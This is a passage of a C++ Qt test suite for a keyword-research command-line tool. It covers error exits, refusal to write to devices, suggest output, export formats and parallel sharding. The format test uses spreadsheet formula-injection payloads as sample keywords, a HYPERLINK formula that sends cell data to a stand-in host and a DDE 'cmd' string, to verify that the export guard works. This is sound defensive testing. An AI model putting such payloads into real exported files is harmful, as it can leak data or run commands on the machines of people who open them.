        QFETCH(QStringList, arguments);
        QFETCH(QByteArray, says);
        QTemporaryDir dir;
        // Every row runs in a folder with the same files: a list, a results file for another list,
        // a damaged file and a folder.
        writeFile(dir.filePath("list.txt"), "golf\ntennis\n");
        writeFile(dir.filePath("other.csv"), "\"No\",\"Keywords\",\"Searches\",\"Google\","
                                             "\"Yahoo\",\"Msn\"\r\n\"1\",\"golf\",\"\",\"5\","
                                             "\"\",\"\"\r\n");
        writeFile(dir.filePath("damaged.csv"), "No,Keywords,Searches,Google,Yahoo,Msn\r\n"
                                               "1,golf,,,,\r\n2,\"tennis,,,,\r\n");
        QVERIFY(QDir(dir.path()).mkdir("folder"));
        // The default services.ini beside the program is not the test's:
        // name an empty one unless the row names its own.
        if (!arguments.contains("--services") && !arguments.isEmpty() &&
            arguments.first() != "count") {
            writeFile(dir.filePath("empty.ini"), "");
            // Both inserts go at index 1, so the second lands before the first, giving "--services
            // empty.ini" right after the command.
            arguments.insert(1, "empty.ini");
            arguments.insert(1, "--services");
        }
        // The folder listing before the run; it must be the same after, so nothing was written.
        const QStringList before =
            QDir(dir.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot);

        const CliResult result = runCli(dir.path(), arguments);
        QCOMPARE(result.exitCode, 2);
        QVERIFY(result.out.isEmpty());
        QVERIFY2(result.err.startsWith("keyword-zanthe-cli: ") && result.err.contains(says),
                 result.err.constData());
        QCOMPARE(QDir(dir.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot), before);
    }

    // --out (and so --resume) takes only a regular file or a new name: a
    // device, a FIFO or a link to one is refused with exit 2 and a sentence
    // naming it, before anything is read, asked or written, and stays what
    // it was.
    void outOnlyToFiles_data()
    {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<int>("kind");
        QTest::addColumn<QByteArray>("says");
        const QStringList counts{"counts", "list.txt", "--out", "results.csv"};
        QTest::newRow("FIFO") << counts << int(Special::Fifo)
                              << QByteArray("cannot write results.csv: it is a named pipe (FIFO); "
                                            "results are saved only to a regular file or a new "
                                            "name");
        QTest::newRow("device") << counts << int(Special::Device)
                                << QByteArray("cannot write results.csv: it is a device");
        QTest::newRow("link to a device, resumed")
            << counts + QStringList{"--resume"} << int(Special::LinkToDevice)
            << QByteArray("cannot write results.csv: it is a device");
        QTest::newRow("FIFO for suggest")
            << QStringList{"suggest", "golf", "--out", "results.csv"} << int(Special::Fifo)
            << QByteArray("cannot write results.csv: it is a named pipe (FIFO)");
    }
    void outOnlyToFiles()
    {
        QFETCH(QStringList, arguments);
        QFETCH(int, kind);
        QFETCH(QByteArray, says);
        QTemporaryDir dir;
        // makeSpecial gives an empty path when the node cannot be made, and the test is then
        // skipped.
        const QString target = test::makeSpecial(QDir(dir.path()), "results.csv", Special(kind));
        if (target.isEmpty())
            QSKIP("this node cannot be made here (a device node needs root)");
        // The node's type is kept so the test can check it is still the same kind of node
        // afterwards.
        const unsigned type = test::nodeType(target);
        const QByteArrayList keywords = {"golf", "tennis"};
        Engines engines(keywords);
        writeFile(dir.filePath("list.txt"), listOf(keywords));
        // Every address on loopback, so that a run that went ahead stays here.
        writeFile(dir.filePath("services.ini"), engines.servicesIni(0) +
                                                    "[Suggest]\nURL=" + engines.engines()[0].url +
                                                    "\nFormat=opensearch\n");

        const CliResult result =
            runCli(dir.path(), arguments + QStringList{"--services", "services.ini"});
        QCOMPARE(result.exitCode, 2);
        QVERIFY(result.out.isEmpty());
        QVERIFY2(result.err.startsWith("keyword-zanthe-cli: ") && result.err.contains(says),
                 result.err.constData());
        QCOMPARE(test::nodeType(target), type);
        // Nothing was asked of any of the three servers.
        QVERIFY(engines.asked().isEmpty());
    }

    void helpAndVersion()
    {
        QTemporaryDir dir;
        const CliResult version = runCli(dir.path(), {"--version"});
        QCOMPARE(version.exitCode, 0);
        // The version line is the program name and ZANTHE_VERSION, joined as literals at compile
        // time.
        QCOMPARE(version.out, QByteArray("keyword-zanthe-cli " ZANTHE_VERSION "\n"));
        const CliResult help = runCli(dir.path(), {"counts", "--help"});
        QCOMPARE(help.exitCode, 0);
        // Help for a command starts with its usage and lists the exit statuses, 130 among them.
        QVERIFY(help.out.startsWith("Usage: keyword-zanthe-cli counts FILE"));
        QVERIFY(help.out.contains("130  stopped by SIGINT or SIGTERM"));
    }

    // suggest through an autocomplete source: the seed and the seed with
    // each letter, the phrases as rows in the Save Results format.
    void suggestFromAutocomplete()
    {
        QTemporaryDir dir;
        LoopbackHttp service;
        // Echoes q and answers with "q one" and "golf" every time.
        service.on("/complete", [](const httplib::Request& req, httplib::Response& res) {
            const std::string q = req.get_param_value("q");
            res.set_content("[\"" + q + "\",[\"" + q + " one\",\"golf\"]]", "application/json");
        });
        writeFile(dir.filePath("services.ini"),
                  "[Suggest]\nURL=" + service.base() + "/complete\nFormat=opensearch\n");
        const CliResult result =
            runCli(dir.path(), {"suggest", "golf", "--services", "services.ini", "--quiet"});
        QVERIFY2(result.exitCode == 0, result.err.constData());
        // 27 requests: the seed, then the seed with each of the 26 letters.
        QCOMPARE(service.targets().size(), 27);
        const ResultsRead read = readResults(result.out);
        QVERIFY2(read.ok, qPrintable(read.error));
        // Each of the 27 answers adds its own "... one" phrase; "golf" comes in every answer but
        // is kept once, 28 rows in all.
        QCOMPARE(read.rows.size(), 28); // "golf one", then "golf", "golf a one" ... "golf z one"
        QCOMPARE(read.rows.text(0, KeywordTableModel::KeywordText), QByteArrayView("golf one"));
        QCOMPARE(read.rows.text(27, KeywordTableModel::KeywordText), QByteArrayView("golf z one"));
    }

    // --format writes the three forms of Save Results byte for byte, the
    // spreadsheet forms' formula guard included, to --out or to stdout.
    void formats_data()
    {
        QTest::addColumn<QString>("command");
        QTest::addColumn<QString>("format");
        QTest::addColumn<int>("form");
        QTest::addColumn<bool>("toFile");
        QTest::newRow("counts, excel to a file") << "counts"
                                                 << "excel" << int(ResultsForm::ExcelCsv) << true;
        QTest::newRow("counts, tsv to stdout") << "counts"
                                               << "tsv" << int(ResultsForm::TabSeparated) << false;
        QTest::newRow("counts, csv to stdout") << "counts"
                                               << "csv" << int(ResultsForm::Csv) << false;
        QTest::newRow("suggest, excel to stdout") << "suggest"
                                                  << "excel" << int(ResultsForm::ExcelCsv) << false;
        QTest::newRow("suggest, tsv to a file") << "suggest"
                                                << "tsv" << int(ResultsForm::TabSeparated) << true;
    }
    void formats()
    {
        QFETCH(QString, command);
        QFETCH(QString, format);
        QFETCH(int, form);
        QFETCH(bool, toFile);
        QTemporaryDir dir;
        // Keywords that begin with '=', '+', '-', '@' and a quote, which the spreadsheet forms
        // guard, and one non-ASCII keyword.
        const QByteArrayList formulas = {"=HYPERLINK(\"http://x\"&A1,\"click\")",
                                         "+1+cmd|' /C calc'!A0",
                                         "-2+3",
                                         "@SUM(1,2)",
                                         "'=1",
                                         "gr\xc3\xbcn"};
        Engines engines(formulas);
        LoopbackHttp service;
        // Every query gets all six phrases.
        service.on("/complete", [&formulas](const httplib::Request& req, httplib::Response& res) {
            QJsonArray phrases;
            for (const QByteArray& f : formulas)
                phrases << QString::fromUtf8(f);
            const QJsonArray body{QString::fromStdString(req.get_param_value("q")), phrases};
            res.set_content(QJsonDocument(body).toJson().toStdString(), "application/json");
        });
        // What the window's Save Results writes for the same answers.
        QByteArray expected;
        QStringList arguments;
        if (command == "counts") {
            writeFile(dir.filePath("list.txt"), listOf(formulas));
            writeFile(dir.filePath("services.ini"), engines.servicesIni(0));
            arguments = {"counts", "list.txt"};
            expected = windowResults(dir.filePath("list.txt"), engines.engines(), false,
                                     dir.filePath("window"), ResultsForm(form));
        } else {
            // With Expand=none the expected table holds only the six phrases of the seed's answer.
            writeFile(dir.filePath("services.ini"), "[Suggest]\nURL=" + service.base() +
                                                        "/complete\nFormat=opensearch\n"
                                                        "Expand=none\n");
            arguments = {"suggest", "golf"};
            KeywordTableModel window;
            for (int i = 0; i < formulas.size(); ++i)
                window.appendRow(QByteArray::number(i + 1), {formulas[i], {}, {}, {}, {}});
            QBuffer buffer;
            buffer.open(QIODevice::WriteOnly);
            // Writes the suggest table in the chosen form to memory; these bytes are what the
            // binary must write.
            QVERIFY(writeResults(&buffer, window, ResultsForm(form)).ok);
            expected = buffer.data();
        }
        arguments << QStringList{"--services", "services.ini", "--quiet", "--format", format};
        if (toFile)
            arguments << QStringList{"--out", "results.txt"};

        const CliResult result = runCli(dir.path(), arguments);
        QVERIFY2(result.exitCode == 0, result.err.constData());
        QCOMPARE(toFile ? fileBytes(dir.filePath("results.txt")) : result.out, expected);
        // The guard is there, and undone when read back.
        QCOMPARE(expected.contains("'=HYPERLINK(") && expected.contains("''=1"),
                 form != int(ResultsForm::Csv));
        // Reading back removes the guard, so every keyword comes back as it was written.
        const ResultsRead back = readResults(expected);
        QVERIFY2(back.ok, qPrintable(back.error));
        QCOMPARE(back.rows.size(), formulas.size());
        for (int i = 0; i < formulas.size(); ++i)
            QCOMPARE(back.rows.text(i, KeywordTableModel::KeywordText),
                     QByteArrayView(formulas[i]));
    }

    // Answers suggest cannot read are named on stderr, as the window names
    // them; with none read from any source the run exits 1, with some it
    // keeps what it read.
    void unreadableAnswers_data()
    {
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<bool>("seedReadable"); // the seed's answer is good; ten others are not
        QTest::addColumn<QByteArray>("says");
        // Two million bytes nesting arrays a million deep.
        const QByteArray deep = QByteArray(1000000, '[') + QByteArray(1000000, ']');
        QTest::newRow("nested a million deep") << deep << false << QByteArray("not JSON (");
        QTest::newRow("phrase of the wrong type")
            << QByteArray("[\"golf\",[\"golf one\",7]]") << false
            << QByteArray("a phrase that is not text");
        // The explicit length of 22 keeps the NUL inside the data; built from the char pointer
        // alone it would stop at the NUL.
        QTest::newRow("NUL") << QByteArray("[\"golf\",[\"golf\0one\"]]", 22) << false
                             << QByteArray("not JSON (");
        QTest::newRow("invalid UTF-8")
            << QByteArray("[\"golf\",[\"golf \xff\"]]") << false << QByteArray("not JSON (");
        QTest::newRow("some read")
            << QByteArray("[\"golf\",[\"golf one\",7]]") << true
            << QByteArray("Skipped the answer for \"golf 9\": a phrase that is not text.");
    }
    void unreadableAnswers()
    {
        QFETCH(QByteArray, body);
        QFETCH(bool, seedReadable);
        QFETCH(QByteArray, says);
        QTemporaryDir dir;
        LoopbackHttp service;
        service.on("/complete", [&](const httplib::Request& req, httplib::Response& res) {
            // Only the seed's answer is good, and only in the row that asks for that.
            const bool good = seedReadable && req.get_param_value("q") == "golf";
            res.set_content(good ? "[\"golf\",[\"golf one\"]]" : body.toStdString(),
                            "application/json");
        });
        // Expand=digits adds ten more queries to the seed's in the readable row; the other rows
        // ask only the seed.
        writeFile(dir.filePath("services.ini"), "[Suggest]\nURL=" + service.base() +
                                                    "/complete\nFormat=opensearch\nExpand=" +
                                                    (seedReadable ? "digits" : "none") + "\n");
        const CliResult result =
            runCli(dir.path(), {"suggest", "golf", "--services", "services.ini", "--quiet"});
        // Exit 1 only when no answer could be read at all.
        QVERIFY2(result.exitCode == (seedReadable ? 0 : 1), result.err.constData());
        QVERIFY2(result.err.contains("keyword-zanthe-cli: Skipped the answer for \"golf") &&
                     result.err.contains(says),
                 result.err.constData());
        QCOMPARE(result.err.contains("none of the answers could be read"), !seedReadable);
        const ResultsRead read = readResults(result.out);
        QVERIFY2(read.ok, qPrintable(read.error));
        // The readable seed adds one row, "golf one".
        QCOMPARE(read.rows.size(), seedReadable ? 1 : 0);
    }

    // A long list in two parts through GNU parallel, as the README shows it
    // (local "hosts" here), joined: the same file as one run of the whole.
    void twoShardsThroughParallel()
    {
        // Skips where GNU parallel is missing.
        if (QStandardPaths::findExecutable("parallel").isEmpty())
            QSKIP("GNU parallel is not installed (scripts/dev.sh installs it)");
        QTemporaryDir dir;
        const QByteArrayList keywords = numberedKeywords(9);
        Engines engines(keywords);
        writeFile(dir.filePath("list.txt"), listOf(keywords));
        writeFile(dir.filePath("services.ini"), engines.servicesIni(0));

        // One quiet run over the whole list gives the file the shards must add up to.
        const CliResult whole = runCli(dir.path(), {"counts", "list.txt", "--services",
                                                    "services.ini", "--out", "whole.csv", "-q"});
        QVERIFY2(whole.exitCode == 0, whole.err.constData());

        QProcess shell;
        shell.setWorkingDirectory(dir.path());
        QProcessEnvironment env = cliEnvironment();
        env.insert("CLI", QStringLiteral(ZANTHE_CLI));
        shell.setProcessEnvironment(env);
        // The shell and parallel get no input from the test's own stdin.
        shell.setStandardInputFile(QProcess::nullDevice());
        // The README's commands (ssh hosts there, this machine here).
        const char* script =
            "set -euo pipefail\n"
            "split -n l/2 -d list.txt part-\n"
            "parallel --will-cite --sshlogin 2/: --joblog shards.log --resume-failed \\\n"
            "    \"$CLI\" counts {} --services services.ini --out {}.csv --resume --quiet "
            "::: part-??\n"
            "awk 'FNR == 1 && NR != 1 { next } "
            "FNR > 1 { sub(/^\"[0-9]+\"/, \"\\\"\" ++n \"\\\"\") } { print }' "
            "part-??.csv > joined.csv\n";
        // Runs under bash because the script uses pipefail.
        shell.start("bash", {"-c", QString::fromLatin1(script)});
        QVERIFY(shell.waitForFinished(60000));
        QVERIFY2(shell.exitCode() == 0, shell.readAllStandardError().constData());
        // part-01.csv shows that both shards ran.
        QVERIFY(QFile::exists(dir.filePath("part-01.csv")));
        // The joined file must match the single run byte for byte, the row numbers included.
        QCOMPARE(fileBytes(dir.filePath("joined.csv")), fileBytes(dir.filePath("whole.csv")));
    }
};

ZANTHE_TEST(TestCliRun)

#include "tst_clirun.moc"
